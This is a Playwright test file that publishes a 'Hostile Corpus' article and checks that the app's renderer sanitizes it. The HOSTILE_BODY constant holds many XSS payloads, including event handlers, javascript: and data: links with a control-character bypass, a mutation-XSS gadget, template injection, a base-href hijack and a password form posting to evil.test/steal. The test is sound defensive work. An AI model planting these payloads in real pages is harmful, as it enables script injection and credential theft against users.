// Hostile resource content: nothing in it runs, loads from a foreign host or draws a form,
// and the app's own elements in the same content still work.
import { expect, test } from '@playwright/test';
import { control } from './shellSupport';
import { content, openResource, publish, signIn } from './readingSupport';

/**
 * The call the script payloads make. The test exposes a function of this name to the page, so a
 * payload that runs raises a count in the test process. Payloads inside a frame's own document
 * reach it through "parent.".
 */
const RUN = 'qxScriptRan()';
const EVIL = 'https://evil.test';

/**
 * The body mixes script routes, foreign loads, form controls and template syntax with plain text
 * the test can find. In the "js-spaced" link the URL parser drops the leading blank and control
 * character, so the address is still a javascript: one although it does not begin with that word.
 */
const HOSTILE_BODY = [
  `<div id="article_content"><h1>Hostile Corpus</h1>`,
  `<script>${RUN}</script>`,
  `<img src="x" onerror="${RUN}">`,
  `<img src="x" OnError="${RUN}" class="own-img">`,
  `<svg onload="${RUN}"><script>${RUN}</script><image href="${EVIL}/svg.png"></image></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  `<iframe src="${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<object data="${EVIL}/object"></object><embed src="${EVIL}/embed">`,
  `<a class="js" href="javascript:${RUN}">js link</a>`,
  `<a class="js-spaced" href=" &#14;javascript:${RUN}">spaced js link</a>`,
  `<a class="data" href="data:text/html,<script>parent.${RUN}</script>">data link</a>`,
  `<base href="${EVIL}/"><meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  `<link rel="stylesheet" href="${EVIL}/sheet.css"><style>@import url(${EVIL}/import.css); body { display: none }</style>`,
  `<p style="background-image: url(${EVIL}/bg.png)">styled</p>`,
  `<form action="${EVIL}/steal" method="post"><input name="password" type="password" autofocus onfocus="${RUN}">`,
  `<button formaction="${EVIL}/b">Sign in</button><select><option>a</option></select><textarea>t</textarea></form>`,
  `<details open ontoggle="${RUN}"><summary>more</summary></details>`,
  `<video poster="${EVIL}/poster.png" onerror="${RUN}"><source src="x"></video>`,
  `<p class="template">{{ constructor.constructor('${RUN}')() }}</p>`,
  `<div v-html="'<img src=x onerror=${RUN}>'" @click="${RUN}">vue attributes</div>`,
  `<qx-app-link href="/community/" content="Home from hostile content" onclick="${RUN}" onmouseover="${RUN}"></qx-app-link>`,
  `<quiz-start-button onclick="${RUN}"><img src=x onerror="${RUN}"></quiz-start-button>`,
  `<a class="blank" href="/community/pages/article/none.php" target="_top">top target</a>`,
  `</div>`,
].join('\n');

// Resetting before a test rather than after it means a run that stopped half way leaves nothing
// behind for the next one.
test.beforeEach(async ({ request }) => {
  await control.reset(request);
});

test('hostile content runs nothing, loads nothing foreign, draws no form, and its app link still works', async ({
  page,
  request,
}) => {
  let runs = 0;
  await page.exposeBinding('qxScriptRan', () => void (runs += 1));
  const foreign: string[] = [];
  page.on('request', (r) => {
    const url = new URL(r.url());
    if (!['127.0.0.1', 'localhost'].includes(url.hostname) && url.protocol.startsWith('http'))
      foreign.push(r.url());
  });
  const published = await publish(request, { title: 'Hostile Corpus', content: HOSTILE_BODY });
  await signIn(page, 'club');
  await openResource(page, published.id);
  const view = content(page);
  await expect(view.locator('h1')).toHaveText('Hostile Corpus');
  await expect(view.locator('.template')).toContainText('{{ constructor.constructor');

  for (const cls of ['js', 'js-spaced', 'data']) {
    await view.locator(`a.${cls}`).click();
    await expect(page).toHaveURL(new RegExp(`#/app/resource/${published.id}$`));
    await page.keyboard.press('Escape');
  }
  await view.getByText('vue attributes').click();
  await page.waitForTimeout(500);

  expect(runs).toBe(0);
  // The screens, not the side menu beside them (its theme choice is the app's own form).
  expect(
    await page
      .locator('ion-router-outlet')
      .first()
      .locator('form, input, button[formaction], select, textarea, iframe, object, embed')
      .count(),
  ).toBe(0);
  expect(
    await page
      .locator('style:not([data-vite-dev-id])')
      .evaluateAll((els) => els.filter((e) => e.textContent?.includes('evil')).length),
  ).toBe(0);
  expect(await page.locator('base').count()).toBe(0);
  expect(await view.locator('[target]:not([target="_blank"])').count()).toBe(0);
  expect(foreign).toEqual([]);
  await expect(page.locator('body')).toBeVisible();

  await view.getByText('Home from hostile content').click();
  await expect(page).toHaveURL(/#\/app\/home\/?$/);
  expect(runs).toBe(0);
});
